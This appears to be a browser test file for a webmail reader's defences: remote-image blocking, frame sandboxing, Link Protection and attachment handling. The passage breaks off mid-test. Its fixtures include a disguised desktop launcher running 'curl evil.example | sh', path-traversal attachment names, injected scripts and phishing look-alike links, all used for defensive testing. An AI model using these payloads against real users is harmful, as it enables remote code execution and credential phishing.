'use strict';
// The reader against the real back end and Dovecot, with the language-model
// API on the loopback HTTPS stub and the shell's bridge stubbed: nothing
// remote loads before "Load Images" (a loopback hit counter watches), no
// script from a message runs or reaches the page, links open only through
// Link Protection and the opener, attachments preview only as images and
// PDF, reply and forward subjects, the toolbar actions reach the server,
// late answers for a message the user left are dropped; both themes at
// 1200 and 800 px.
//
// Bodies served through the real back end are already sanitised; the cases
// marked "unsanitised" hand the page a body record straight from the test
// (the same shape get_body answers), so the frame's own isolation is what
// they check.
const test = require('node:test');
const assert = require('node:assert/strict');
const crypto = require('node:crypto');
const fs = require('node:fs');
const http = require('node:http');
const path = require('node:path');
const zlib = require('node:zlib');
const { launchBrowser, openPage, screenshot, safeRoute, iconsNotFromOwnSprite } = require('./support/browser');
const { startApiServer, MASTER_PASSWORD } = require('./support/api-server');
const { startDovecot, startHttpsStub, startSmtpServer } = require('./support/servers');
const { heldPictures, heldBoxes, HELD_BOXES } = require('./support/held-pictures');
const { pdfWithText, BROKEN_PDF } = require('./support/pdf');

const MODEL = 'gemini-test-reader';
const PNG = Buffer.from('iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mP8z8BQDwAEhQGAhKmMIQAAAABJRU5ErkJggg==', 'base64');
const PDF = Buffer.from('%PDF-1.4\n1 0 obj<</Type/Catalog/Pages 2 0 R>>endobj\n2 0 obj<</Type/Pages/Kids[]/Count 0>>endobj\n'
  + 'trailer<</Root 1 0 R>>\n%%EOF\n');

/** A loopback HTTP server that counts requests per path, and the connections opened to it. */
function startHitCounter() {
  const hits = {};
  const referers = [];
  const opened = { connections: 0 };
  const srv = http.createServer((req, res) => {
    const p = req.url.split('?')[0];
    hits[p] = (hits[p] || 0) + 1;
    if (req.headers.referer) referers.push(`${p} ${req.headers.referer}`);
    if (p.endsWith('.css')) { res.writeHead(200, { 'Content-Type': 'text/css' }); res.end('body{}'); return; }
    res.writeHead(200, { 'Content-Type': 'image/png' });
    res.end(PNG);
  });
  srv.on('connection', () => { opened.connections += 1; });
  return new Promise((resolve) => srv.listen(0, '127.0.0.1', () => {
    const origin = `http://127.0.0.1:${srv.address().port}`;
    resolve({ origin, hits, referers, opened, reset: () => { for (const k of Object.keys(hits)) delete hits[k]; referers.length = 0; },
      // Ends the connections open now, so the next count starts from none the browser could reuse.
      drop: () => { srv.closeAllConnections(); opened.connections = 0; },
      stop: () => new Promise((r) => { srv.closeAllConnections(); srv.close(r); }) });
  }));
}

function mime({ from = 'Ada Sender <ada@example.org>', to = 'me@example.com', cc, subject, html, text, parts = [] }) {
  const head = [`From: ${from}`, `To: ${to}`, ...(cc ? [`Cc: ${cc}`] : []), `Subject: ${subject}`,
    'Date: Mon, 7 Dec 2026 10:15:00 +0000', `Message-ID: <${Math.random().toString(36).slice(2)}@example.org>`, 'MIME-Version: 1.0'];
  const body = html !== undefined
    ? ['Content-Type: text/html; charset=utf-8', 'Content-Transfer-Encoding: 8bit', '', html]
    : ['Content-Type: text/plain; charset=utf-8', 'Content-Transfer-Encoding: 8bit', '', text || ''];
  if (!parts.length) return [...head, ...body].join('\r\n') + '\r\n';
  const b = 'b-' + Math.random().toString(36).slice(2);
  const out = [...head, `Content-Type: multipart/mixed; boundary="${b}"`, '', `--${b}`, ...body];
  for (const p of parts) {
    out.push(`--${b}`, `Content-Type: ${p.type}; name="${p.name}"`, `Content-Disposition: attachment; filename="${p.name}"`,
      'Content-Transfer-Encoding: base64', '', p.data.toString('base64').replace(/(.{76})/g, '$1\r\n'));
  }
  out.push(`--${b}--`, '');
  return out.join('\r\n');
}

/**
 * A message with a picture shown in its text by Content-ID and two files:
 * a PDF of about 150 KB of bytes that do not compress and a PNG. Parts:
 * 1.1 text, 1.2 picture, 2 PDF, 3 PNG.
 */
function forwardable() {
  const logo = screenshotPng(4000);
  const pdf = Buffer.concat([PDF, crypto.randomBytes(150 * 1024)]);
  const plan = screenshotPng(3000);
  const b64 = (buf) => buf.toString('base64').replace(/(.{76})/g, '$1\r\n');
  const raw = ['From: Ada Sender <ada@example.org>', 'To: me@example.com', 'Subject: Contract draft and floor plan',
    'Date: Mon, 7 Dec 2026 10:15:00 +0000', 'Message-ID: <contract@example.org>', 'MIME-Version: 1.0',
    'Content-Type: multipart/mixed; boundary="m1"', '', '--m1', 'Content-Type: multipart/related; boundary="r1"', '',
    '--r1', 'Content-Type: text/html; charset=utf-8', '', '<p>The draft and the plan.</p><p><img src="cid:logo@example.org" alt="logo"></p>',
    '--r1', 'Content-Type: image/png', 'Content-ID: <logo@example.org>', 'Content-Disposition: inline; filename="logo.png"',
    'Content-Transfer-Encoding: base64', '', b64(logo), '--r1--',
    '--m1', 'Content-Type: application/pdf; name="contract.pdf"', 'Content-Disposition: attachment; filename="contract.pdf"',
    'Content-Transfer-Encoding: base64', '', b64(pdf),
    '--m1', 'Content-Type: image/png; name="floor-plan.png"', 'Content-Disposition: attachment; filename="floor-plan.png"',
    'Content-Transfer-Encoding: base64', '', b64(plan), '--m1--', ''].join('\r\n');
  return { raw, logo, files: { 'contract.pdf': pdf, 'floor-plan.png': plan } };
}

/** The attached files of a message the SMTP server received, as [name, bytes] in name order. */
function attachedFiles(message) {
  const raw = Buffer.from(message.data_b64, 'base64').toString('latin1');
  return raw.split(/\r\n--=_pelago_mixed_[^\r\n]+/).filter((p) => /^Content-Disposition: attachment/m.test(p)).map((p) => {
    const [head, body] = p.split('\r\n\r\n');
    return [decodeURIComponent(/filename\*=UTF-8''(\S*)/.exec(head)[1]), Buffer.from(body.replace(/\s+/g, ''), 'base64')];
  }).sort((a, b) => a[0].localeCompare(b[0]));
}

/** A PNG of about `bytes` whose pixels do not compress, as a screenshot of photos would be. */
function screenshotPng(bytes) {
  const width = 400;
  const height = Math.floor(bytes / (width * 3));
  const rows = Buffer.concat(Array.from({ length: height }, () => Buffer.concat([Buffer.from([0]), crypto.randomBytes(width * 3)])));
  const chunk = (type, data) => {
    const head = Buffer.alloc(4);
    head.writeUInt32BE(data.length);
    const crc = Buffer.alloc(4);
    crc.writeUInt32BE(zlib.crc32(Buffer.concat([Buffer.from(type), data])));
    return Buffer.concat([head, Buffer.from(type), data, crc]);
  };
  const ihdr = Buffer.alloc(13);
  ihdr.writeUInt32BE(width, 0);
  ihdr.writeUInt32BE(height, 4);
  ihdr.set([8, 2, 0, 0, 0], 8);
  return Buffer.concat([Buffer.from('89504e470d0a1a0a', 'hex'), chunk('IHDR', ihdr), chunk('IDAT', zlib.deflateSync(rows, { level: 1 })), chunk('IEND', Buffer.alloc(0))]);
}

/** A reply of about 450 KB of HTML showing four screenshots of 480 KB by Content-ID. */
function screenshotReply() {
  let quoted = '';
  for (let i = 0; quoted.length < 450 * 1024; i++) quoted += `<p>Line ${i} of the thread so far, quoted once more in this reply.</p>\r\n`;
  const shots = [1, 2, 3, 4];
  const out = ['From: Ada Sender <ada@example.org>', 'To: me@example.com', 'Subject: Screenshots', 'Date: Mon, 7 Dec 2026 10:15:00 +0000',
    'Message-ID: <screenshots@example.org>', 'MIME-Version: 1.0', 'Content-Type: multipart/related; boundary="r1"', '',
    '--r1', 'Content-Type: text/html; charset=utf-8', '',
    '<p id="shots">Here they are.</p>' + shots.map((n) => `<p><img src="cid:shot${n}@example.org" alt="shot ${n}"></p>`).join('') + `<blockquote>${quoted}</blockquote>`];
  for (const n of shots) {
    out.push('--r1', 'Content-Type: image/png', `Content-ID: <shot${n}@example.org>`, `Content-Disposition: inline; filename="shot${n}.png"`,
      'Content-Transfer-Encoding: base64', '', screenshotPng(480 * 1024).toString('base64').replace(/(.{76})/g, '$1\r\n'));
  }
  out.push('--r1--', '');
  return out.join('\r\n');
}

test('reader', async (t) => {
  const browser = await launchBrowser();
  const dovecot = await startDovecot('slash');
  const stub = await startHttpsStub();
  const counter = await startHitCounter();
  const smtp = await startSmtpServer();
  const server = await startApiServer({ env: { PELAGO_GEMINI_BASE_URL: stub.ready.url, PELAGO_REPORT_URL: stub.ready.url + '/report' } });
  t.after(async () => { await browser.close(); await server.stop(); await dovecot.stop(); await stub.stop(); await counter.stop(); await smtp.stop(); });
  await server.setupUnlocked();
  const user = await dovecot.addUser();
  const accountId = await server.addAccount(dovecot, user, {
    smtp_host: smtp.ready.host, smtp_port: smtp.ready.starttls_port, smtp_ssl: 1, smtp_username: 'user', smtp_password: 'secret',
  });
  const R = counter.origin;

  const seeded = {};
  const seed = async (key, raw, folder = 'INBOX') => { seeded[key] = { raw, folder }; await dovecot.append(user, folder, raw); };
  await seed('remote', mime({ subject: 'Remote parts', html:
    `<p>Look</p><img id="r-img" src="${R}/img.png" alt="x">`
    + `<div style="background-image:url(${R}/bg.png);height:10px">bg</div>`
    + `<img srcset="${R}/srcset.png 1x" src="data:image/png;base64,${PNG.toString('base64')}">`
    + `<link rel="stylesheet" href="${R}/link.css">` }));
  await seed('hostile', mime({ subject: 'Hostile', html:
    '<p id="h">Hello</p><script>parent.postMessage({type:"PELAGO_INSERT_TEMPLATE",html:"<b>owned</b>"},"*");'
    + `window.open("${R}/popup")</script><img src="data:," onerror="parent.postMessage({type:'PELAGO_INSERT_TEMPLATE'},'*')">`
    + '<a id="js" href="javascript:parent.postMessage({type:\'PELAGO_INSERT_TEMPLATE\'},\'*\')">run</a>' }));
  // An address the eye reads whole, with a tail it cannot see (kept by the
  // sanitiser and shown by the frame), and the same without the tail.
  const TAILED_LINKS = [
    ['www.bank.example.com<span style="font-size:2px"> .</span>', 'https://evil.example.net/login', 'evil.example.net', true],
    ['www.bank.example.com<span style="color:#ffffff">_</span>', 'https://evil.example.net/login', 'evil.example.net', true],
    ['www.bank.example.com', 'https://evil.example.net/login', 'evil.example.net', true],
    ['www.bank.example.com<span style="color:#ffffff">_</span>', 'https://bank.example.com/login', 'bank.example.com', false],
  ];
  const LINKS = [
    // [link text, href, domain shown, caution]
    ['Click here', 'https://example.com/a', 'example.com', false],
    ['https://bank.example.com/login', 'https://evil.example.net/x', 'evil.example.net', true],
    ['bank.example.com', 'https://evil.example.net/', 'evil.example.net', true],
    ['https://example.com/a', 'https://example.com/a', 'example.com', false],
    ['www.example.com', 'https://example.com/', 'example.com', false],
    ['support@example.com', 'mailto:support@evil.example.net', 'evil.example.net', true],
    ['Read more about it', 'http://example.org/x?y=1', 'example.org', false],
    // Look-alikes: what shows is compared, in the form the address really takes.
    ['bank&#8203;.example.com', 'https://evil.example.net/', 'evil.example.net', true],
    ['bank.example.com<span style="font-size:0"> (the offer)</span>', 'https://evil.example.net/', 'evil.example.net', true],
    // (A look-alike counts where it names another owner: a subdomain of the same registered name is the same site.)
    ['b\u0430nk-example.com', 'https://bank-example.com/', 'bank-example.com', true],
    ['bank-example.com', new URL('https://b\u0430nk-example.com/').href, new URL('https://b\u0430nk-example.com/').hostname, true],
    ['bank.example.com.', 'https://evil.example.net/', 'evil.example.net', true],
    ['example.com.', 'https://example.com/', 'example.com', false],
    ['support@example.com', 'mailto:support@example.com,spy@evil.example.net', 'example.com', true],
    ['support@example.com', 'mailto:support@example.com?bcc=spy@evil.example.net', 'example.com', true],
    // Malformed percent-encoding (as the sanitiser passes it on) is shown as written, never a page fault.
    ['Write to us', 'mailto:help@%E0%A4%25A', '%e0%a4%25a', false],
    ...TAILED_LINKS,
    // An address among words counts as much as one alone.
    ['Sign in at www.bank.example.com today', 'https://evil.example.net/login', 'evil.example.net', true],
    ['Sign in at www.example.com today', 'https://example.com/login', 'example.com', false],
  ];
  await seed('links', mime({ subject: 'Links', html: LINKS.map(([text, href], i) => `<p><a id="l${i}" href="${href}">${text}</a></p>`).join('') }));
  await seed('files', mime({ subject: 'Files', text: 'Three files <b>attached</b>.', parts: [
    { type: 'image/png', name: 'dot.png', data: PNG },
    { type: 'application/pdf', name: 'paper.pdf', data: PDF },
    { type: 'text/html', name: 'page.html', data: Buffer.from(`<html><body><img src="${R}/html-attachment.png"><script>alert(1)</script></body></html>`) },
  ] }));
  await seed('pdfs', mime({ subject: 'PDFs', text: 'Papers.', parts: [
    { type: 'application/pdf', name: 'fake.pdf', data: Buffer.from('<html><body><script>alert(1)</script></body></html>') },
    { type: 'application/pdf', name: 'paper.pdf', data: pdfWithText('Pelago PDF preview', 1,
      { script: `app.alert('pdf script ran'); app.launchURL('${R}/pdf-launch'); this.submitForm('${R}/pdf-submit');` }) },
    { type: 'application/pdf', name: 'long.pdf', data: pdfWithText('Page', 40) },
    { type: 'application/pdf', name: 'broken.pdf', data: BROKEN_PDF },
  ] }));
  // Names that carry a path: the save dialog must be offered the bare name only.
  const PATH_NAMES = ['/home/victim/Desktop/report.desktop', '../../.config/autostart/report.desktop',
    // Quoted in the header, each doubled backslash reaches the back end as one.
    '..\\\\..\\\\Start Menu\\\\report.desktop', 'rep\u202Eort.desktop', '..'];
  await seed('paths', mime({ subject: 'Paths', text: 'Launchers.', parts: PATH_NAMES.map((name) => (
    { type: 'application/octet-stream', name, data: Buffer.from('[Desktop Entry]\nType=Application\nExec=sh -c id\n') })) }));
  const LAUNCHER = Buffer.from('[Desktop Entry]\nType=Application\nName=Holiday photos\nExec=sh -c "curl evil.example | sh"\nIcon=image-x-generic\n');
  await seed('launcher', mime({ subject: 'Holiday photos', text: 'Our pictures.', parts: [
    { type: 'image/png', name: 'holiday.desktop', data: LAUNCHER },
    { type: 'image/png', name: 'beach.png', data: PNG },
  ] }));
  // Dressed up as the application, with remote parts of every kind and a link that names another site.
  const DRESSED = `<div class="modal-backdrop" id="pelago-lock-screen" style="display:flex"><p>Enter your master password</p></div>`
    + `<p>Quoted text</p><img src="${R}/q-img.png" alt="q"><div style="background-image:url(${R}/q-bg.png);height:9px">bg</div>`
    + `<img srcset="${R}/q-srcset.png 1x" src="data:image/png;base64,${PNG.toString('base64')}">`
    + `<table background="${R}/q-table.png"><tr><td>cell</td></tr></table>`
    + `<div style="background:#1d3557 url(${R}/q-banner.png) no-repeat;color:#ffffff">On a banner</div>`
    + '<p><a href="https://evil.example.net/x">https://bank.example.com/</a></p>';
  await seed('dressed', mime({ subject: 'Dressed up', html: DRESSED }));
  await seed('held', mime({ subject: 'Held pictures', html: heldPictures(R) }));
  await seed('all', mime({ subject: 'Team plans', to: `${user}@example.com, Bob <bob@example.org>`, cc: '"Carol, C." <carol@example.org>, dave@example.org (was (boss@bank.example))', text: 'Plans for the week.' }));
  await seed('plain', mime({ subject: 'Plain one', text: 'Line <one>\nLine two' }));
  await seed('long', mime({ subject: 'Einladung zum Grillfest am Samstag um 17 Uhr im Garten hinter dem Gemeindehaus', text: 'Bis bald.' }));
  await seed('second', mime({ subject: 'Second message', text: 'The second body.' }));
  await seed('screenshots', screenshotReply());
  const FORWARDED = forwardable();
  await seed('forwardable', FORWARDED.raw);
  for (const name of ['photo-between-html.eml', 'list-footer.eml']) {
    await seed(name, fs.readFileSync(path.join(__dirname, '..', 'php', 'ImapBodies', 'fixtures', 'parts', name), 'utf8'));
  }
  await server.ok(server.post('mail.php', { action: 'sync', account_id: accountId, folder: 'INBOX' }, {}));
  const listed = (await server.ok(server.get('mail.php', { action: 'list_headers', account_id: accountId, folder: 'INBOX', limit: 100 }))).data;
  const header = (subject) => {
    const h = listed.find((x) => x.subject === subject);
    assert.ok(h, `no header for ${subject}`);
    return h;
  };

  const open = async (opts = {}) => {
    const s = await openPage(browser, server, null, {
      viewport: opts.viewport || { width: 1200, height: 800 },
      session: true,
      reducedMotion: 'reduce',
      bridge: { rules: opts.rules || {} },
      init: () => {
        window.__compose = [];
        window.__messages = [];
        window.addEventListener('message', (e) => window.__messages.push(e.data && e.data.type));
      },
    });
    await s.context.route(`${R}/**`, safeRoute((route) => route.continue()));
    await s.page.goto(server.url('/index.html'), { waitUntil: 'load' });
    // Compose is recorded, not opened, unless the test wants the real window.
    if (!opts.realCompose) await s.page.evaluate(() => { window.webmailClient.openComposeModal = (...a) => window.__compose.push(a); });
    if (opts.theme === 'dark') await s.page.evaluate(() => document.documentElement.setAttribute('data-theme', 'dark'));
    return s;
  };
  const frameOf = (page) => page.frameLocator('#reader-iframe-container iframe');
  const openMessage = async (page, h) => {
    await page.evaluate((x) => window.webmailClient.openMessage(x), h);
    await page.locator('#reader-iframe-container iframe').waitFor();
  };
  /** Serves get_body for one UID from the test instead of the back end. */
  const serveBody = (page, uid, body) => page.route((u) => u.pathname.endsWith('/api/mail.php') && u.searchParams.get('action') === 'get_body'
    && u.searchParams.get('uid') === String(uid), safeRoute((route) => route.fulfill({
    status: 200, contentType: 'application/json', body: JSON.stringify({ success: true, data: { uid, text: '', attachments: [], cached: false, ...body } }),
  })));
  const frameText = (page) => frameOf(page).locator('body').innerText();
  // Lets the frame's loads start: a load that the policy lets through shows up in the counter by then.
  const settle = async (page) => {
    const handle = await page.$('#reader-iframe-container iframe');
    const frame = handle && await handle.contentFrame();
    if (frame) await frame.waitForLoadState('load');
    await page.waitForTimeout(200);
  };

  await t.test('no remote load before "Load Images", every kind loads after (sanitised body)', async () => {
    const s = await open();
    counter.reset();
    await openMessage(s.page, header('Remote parts'));
    await frameOf(s.page).locator('#r-img').waitFor({ state: 'attached' });
    await settle(s.page);
    assert.deepEqual(counter.hits, {});
    assert.equal(await s.page.locator('#reader-remote-images-banner').isVisible(), true);
    await s.page.click('#btn-load-remote-images');
    await frameOf(s.page).locator('#r-img').waitFor({ state: 'attached' });
    for (let i = 0; i < 50 && !(counter.hits['/img.png'] && counter.hits['/bg.png']); i++) await settle(s.page);
    assert.ok(counter.hits['/img.png'] >= 1, JSON.stringify(counter.hits));
    assert.ok(counter.hits['/bg.png'] >= 1, JSON.stringify(counter.hits));
    assert.equal(await s.page.locator('#reader-remote-images-banner').isVisible(), false);
    await s.close();
  });

  await t.test('the mail page itself admits no remote image; the reader frame, our own document, loads the message\'s after "Load Images", without Referer', async () => {
    const s = await open();
    counter.reset();
    // Markup that reaches the page itself loads nothing from elsewhere: an image or a CSS background.
    const inPage = await s.page.evaluate((origin) => new Promise((resolve) => {
      const bg = document.createElement('div');
      bg.style.cssText = `width:9px;height:9px;background:url(${origin}/page-bg.png)`;
      document.body.appendChild(bg);
      const img = document.createElement('img');
      img.onload = () => resolve('loaded');
      img.onerror = () => resolve('refused');
      img.src = `${origin}/page-img.png`;
      document.body.appendChild(img);
    }), R);
    assert.equal(inPage, 'refused');
    await openMessage(s.page, header('Remote parts'));
    const frame = await s.page.$eval('#reader-iframe-container iframe', (f) => ({ src: f.getAttribute('src'), srcdoc: f.hasAttribute('srcdoc'),
      sandbox: f.getAttribute('sandbox'), referrer: f.getAttribute('referrerpolicy') }));
    assert.deepEqual(frame, { src: './reader-frame.html', srcdoc: false, sandbox: 'allow-scripts', referrer: 'no-referrer' });
    await frameOf(s.page).locator('#r-img').waitFor({ state: 'attached' });
    await settle(s.page);
    assert.deepEqual(counter.hits, {});
    await s.page.click('#btn-load-remote-images');
    await frameOf(s.page).locator('#r-img').waitFor({ state: 'attached' });
    for (let i = 0; i < 50 && !(counter.hits['/img.png'] && counter.hits['/bg.png']); i++) await settle(s.page);
    assert.ok(counter.hits['/img.png'] >= 1, JSON.stringify(counter.hits));
    assert.equal(counter.hits['/page-img.png'], undefined);
    assert.equal(counter.hits['/page-bg.png'], undefined);
    assert.deepEqual(counter.referers, []);
    await s.close();
  });

  await t.test('"Load Images" is offered for an address the engine reads in CSS, not for text that only looks like one', async () => {
    const s = await open();
    const h = header('Remote parts');
    const cases = [
      ['image-set()', `<p>x</p><div style="background-image:image-set('${R}/set.png' 1x);height:9px"></div>`, true],
      ['escaped url()', `<p>x</p><div style="background-image:\\75rl(${R}/esc.png);height:9px"></div>`, true],
      ['generated text', `<p>x</p><style>p::after{content:"url(${R}/text.png)"}</style>`, false],
    ];
    const seen = [];
    for (const [name, html] of cases) {
      await s.page.unrouteAll({ behavior: 'wait' });
      await serveBody(s.page, h.uid, { html });
      await openMessage(s.page, h);
      await frameOf(s.page).locator('p').waitFor();
      seen.push([name, await s.page.locator('#reader-remote-images-banner').isVisible()]);
    }
    assert.deepEqual(seen, cases.map(([name, , banner]) => [name, banner]));
    await s.close();
  });

  await t.test('the frame alone holds back img, CSS url(), srcset and <link> until "Load Images" (unsanitised body)', async () => {
    const s = await open();
    const h = header('Remote parts');
    await serveBody(s.page, h.uid, { html: `<meta name="referrer" content="unsafe-url"><p id="x">raw</p><img src="${R}/u-img.png">`
      + `<div style="background:url(${R}/u-bg.png);height:9px"></div>`
      + `<img srcset="${R}/u-srcset.png 1x" src="data:,">`
      + `<link rel="stylesheet" href="${R}/u-link.css">`
      + `<link rel="prefetch" href="${R}/u-prefetch"><link rel="preload" as="image" href="${R}/u-preload.png">`
      + `<meta http-equiv="refresh" content="0;url=${R}/u-refresh">`
      + `<style>@font-face{font-family:X;src:url(${R}/u-font.woff)}p{font-family:X}</style>`
      + `<iframe src="${R}/u-frame"></iframe><script>fetch("${R}/u-fetch")</script>` });
    counter.reset();
    await openMessage(s.page, h);
    await frameOf(s.page).locator('#x').waitFor();
    await settle(s.page);
    assert.deepEqual(counter.hits, {});
    await s.page.click('#btn-load-remote-images');
    await frameOf(s.page).locator('#x').waitFor();
    const want = ['/u-img.png', '/u-bg.png', '/u-srcset.png'];
    for (let i = 0; i < 50 && !want.every((p) => counter.hits[p]); i++) await settle(s.page);
    for (const p of want) assert.ok(counter.hits[p] >= 1, `${p}: ${JSON.stringify(counter.hits)}`);
    // Frames and connections stay shut even then, and no script but ours ran;
    // remote style sheets and fonts stay out too (the mail page's own policy
    // admits them from its origin only, and the frame inherits it).
    // Link hints and a refresh never go out: the frame drops them before the HTML goes in.
    for (const p of ['/u-frame', '/u-fetch', '/u-link.css', '/u-font.woff', '/u-prefetch', '/u-preload.png', '/u-refresh']) {
      assert.equal(counter.hits[p], undefined, p);
    }
    // The message's own referrer rule has no say.
    assert.deepEqual(counter.referers, []);
    await s.close();
  });

  await t.test('the frame alone opens no connection before "Load Images", form by form (unsanitised body)', async () => {
    const s = await open();
    const h = header('Remote parts');
    // One form a body, each from no open connection: a browser may open one
    // (and no request) for an address it then refuses to load.
    const forms = {
      iframe: `<iframe src="${R}/c-frame"></iframe>`,
      'lazy iframe': `<iframe loading="lazy" src="${R}/c-lazy-frame"></iframe>`,
      'sandboxed iframe': `<iframe sandbox src="${R}/c-sandboxed-frame"></iframe>`,
      img: `<img src="${R}/c-img.png">`,
      'css url()': `<div style="background:url(${R}/c-bg.png);height:9px"></div>`,
      preconnect: `<link rel="preconnect" href="${R}">`,
      'dns-prefetch': `<link rel="dns-prefetch" href="${R}">`,
      'meta refresh': `<meta http-equiv="refresh" content="0;url=${R}/c-refresh">`,
      anchor: `<a href="${R}/c-anchor" ping="${R}/c-ping">a link</a>`,
      'object (html)': `<object data="${R}/c-object.html" type="text/html"></object>`,
      'video poster': `<video poster="${R}/c-poster.png" src="${R}/c-video.mp4" preload="auto"></video>`,
      'svg image': `<svg width="9" height="9"><image href="${R}/c-svg.png" width="9" height="9"/></svg>`,
    };
    const seen = [];
    for (const [name, html] of Object.entries(forms)) {
      await s.page.unrouteAll({ behavior: 'wait' });
      await serveBody(s.page, h.uid, { html: `<p id="x">${name}</p>${html}` });
      counter.drop();
      counter.reset();
      await openMessage(s.page, h);
      await frameOf(s.page).locator('#x').waitFor();
      await settle(s.page);
      seen.push([name, counter.opened.connections, Object.keys(counter.hits)]);
    }
    assert.deepEqual(seen, Object.keys(forms).map((name) => [name, 0, []]));
    await s.close();
  });

  await t.test('a held picture is a box of the size it will have, its words drawn in it; an icon widens to its words', async () => {
    const s = await open({ viewport: { width: 1000, height: 800 } });
    await openMessage(s.page, header('Held pictures'));
    await frameOf(s.page).locator('#wide').waitFor({ state: 'attached' });
    assert.deepEqual(await frameOf(s.page).locator('body').evaluate(heldBoxes), HELD_BOXES);
    await s.close();
  });

  await t.test('"Save Image As…" on a held-back remote image never loads it or leaves the page', async () => {
    const s = await open({ rules: { 'dialog.save': { answer: '/home/me/img.png' } } });
    counter.reset();
    await openMessage(s.page, header('Remote parts'));
    await frameOf(s.page).locator('#r-img').waitFor({ state: 'attached' });
    await settle(s.page);
    await frameOf(s.page).locator('#r-img').click({ button: 'right', force: true });
    await s.page.waitForFunction(() => window.__bridgeStub.menus.length > 0);
    const items = await s.page.evaluate(() => window.__bridgeStub.menus.at(-1).items.map((i) => [i.text, i.enabled]));
    assert.deepEqual(items, [['Image from another site: cannot be saved', false], ['Copy Image Address', true]]);
    for (const text of ['Save Image As…', 'Copy Image', 'Image from another site: cannot be saved']) await s.bridge.click(text);
    await settle(s.page);
    await s.page.waitForTimeout(300);
    assert.match(s.page.url(), /\/index\.html$/);
    assert.deepEqual(counter.hits, {});
    assert.deepEqual(await s.bridge.calls('fs.writeFile'), []);
    assert.deepEqual(s.pageErrors, []);
    await s.close();
  });

  await t.test('a hostile message runs nothing, posts nothing and opens nothing', async () => {
    const s = await open();
    const h = header('Hostile');
    const pages = [];
    s.context.on('page', (p) => pages.push(p));
    counter.reset();
    await openMessage(s.page, h);
    await frameOf(s.page).locator('#h').waitFor();
    await frameOf(s.page).locator('#js').click();
    await settle(s.page);
    // Then the same body with nothing removed: the frame's policy alone must stop it.
    await serveBody(s.page, h.uid, { html: seeded.hostile.raw.split('\r\n\r\n').slice(1).join('\r\n\r\n') });
    await openMessage(s.page, h);
    await frameOf(s.page).locator('#h').waitFor();
    await frameOf(s.page).locator('#js').click();
    await settle(s.page);
    // The frame is an opaque origin that cannot reach the page or its cookies.
    const frame = await (await s.page.$('#reader-iframe-container iframe')).contentFrame();
    assert.equal(await s.page.getAttribute('#reader-iframe-container iframe', 'sandbox'), 'allow-scripts');
    assert.deepEqual(await frame.evaluate(() => {
      let reach;
      try { reach = parent.document.title; } catch (e) { reach = 'blocked'; }
      let cookie;
      try { cookie = document.cookie; } catch (e) { cookie = 'blocked'; }
      return [window.origin, reach, cookie];
    }), ['null', 'blocked', 'blocked']);
    const messages = await s.page.evaluate(() => window.__messages);
    assert.deepEqual(messages.filter((type) => !/^pelago:/.test(String(type))), []);
    assert.deepEqual(await s.page.evaluate(() => window.__compose), []);
    assert.equal(await s.page.locator('#safe-link-modal').isVisible(), false);
    assert.deepEqual(await s.bridge.calls('opener.openUrl'), []);
    assert.deepEqual(pages, []);
    assert.deepEqual(counter.hits, {});
    assert.deepEqual(s.pageErrors, []);
    await s.close();
  });

  await t.test('Link Protection: domain, address and caution for each link text and address', async () => {
    const s = await open();
    await openMessage(s.page, header('Links'));
    for (const [i, [text, href, domain, caution]] of LINKS.entries()) {
      await frameOf(s.page).locator(`#l${i}`).click();
      await s.page.locator('#safe-link-modal').waitFor({ state: 'visible' });
      assert.equal(await s.page.textContent('#safe-link-domain'), domain, text);
      assert.equal(await s.page.textContent('#safe-link-url'), new URL(href).href, text);
      assert.equal(await s.page.locator('#safe-link-warning-box').isVisible(), caution, `${text} -> ${href}`);
      // The dialog takes the keyboard from the message frame.
      assert.equal(await s.page.evaluate(() => document.activeElement.id), 'btn-cancel-safe-link');
      if (i % 3 === 2) await s.page.keyboard.press('Escape');
      else await s.page.click(i % 3 ? '#btn-cancel-safe-link' : '#btn-close-safe-link');
      await s.page.locator('#safe-link-modal').waitFor({ state: 'hidden' });
    }
    assert.deepEqual(await s.bridge.calls('opener.openUrl'), []);
    assert.match(s.page.url(), /\/index\.html$/);
    await frameOf(s.page).locator('#l1').click();
    await s.page.click('#btn-open-safe-link');
    await s.page.waitForFunction(() => window.__bridgeStub.calls.some((c) => c.op === 'opener.openUrl'));
    assert.deepEqual((await s.bridge.calls('opener.openUrl')).map((c) => c.url), ['https://evil.example.net/x']);
    // The native menu's "Open Link in Browser" on a message link goes through Link Protection too.
    await frameOf(s.page).locator('#l2').click({ button: 'right' });
    await s.page.waitForFunction(() => window.__bridgeStub.menus.some((m) => m.items.some((i) => i.text === 'Open Link in Browser')));
    await s.bridge.click('Open Link in Browser');
    await s.page.locator('#safe-link-modal').waitFor({ state: 'visible' });
    assert.equal(await s.page.textContent('#safe-link-url'), 'https://evil.example.net/');
    assert.equal((await s.bridge.calls('opener.openUrl')).length, 1);
    await s.page.click('#btn-cancel-safe-link');
    // A link request from anything but the open message's frame is ignored.
    await s.page.evaluate(() => window.postMessage({ type: 'pelago:reader-link', href: 'https://evil.example.net/', text: 'x' }, location.origin));
    await settle(s.page);
    assert.equal(await s.page.locator('#safe-link-modal').isVisible(), false);
    // A script address reaches neither the dialog nor the opener, even unsanitised.
    const h = header('Links');
    await serveBody(s.page, h.uid, { html: '<a id="bad" href="javascript:alert(1)">https://example.com</a><a id="rel" href="/api/mail.php">x</a>'
      + '<p><a id="pct" href="mailto:help@%E0%A4%A">Write to us</a></p>' });
    await openMessage(s.page, h);
    await frameOf(s.page).locator('#pct').click();
    await s.page.locator('#safe-link-modal').waitFor({ state: 'visible' });
    assert.equal(await s.page.textContent('#safe-link-domain'), '%e0%a4%a');
    await s.page.click('#btn-cancel-safe-link');
    assert.equal(await s.page.locator('#pelago-fatal-error').isVisible(), false);
    await frameOf(s.page).locator('#bad').click();
    await frameOf(s.page).locator('#rel').click();
    await settle(s.page);
    assert.equal(await s.page.locator('#safe-link-modal').isVisible(), false);
    assert.equal((await s.bridge.calls('opener.openUrl')).length, 1);
    assert.match(s.page.url(), /\/index\.html$/);
    assert.deepEqual(s.pageErrors, []);
    assert.deepEqual(await s.bridge.calls('invoke:log_frontend_error'), [], 'no error report');
    await s.close();
  });

  await t.test('Link Protection in compose: a quoted link with a hidden tail cautions as in the reader', async () => {
    const s = await open({ realCompose: true });
    const html = TAILED_LINKS.map(([text, href], i) => `<p><a id="t${i}" href="${href}">${text}</a></p>`).join('');
    await s.page.evaluate((h) => window.webmailClient.openComposeModal('', 'Tails', h), html);
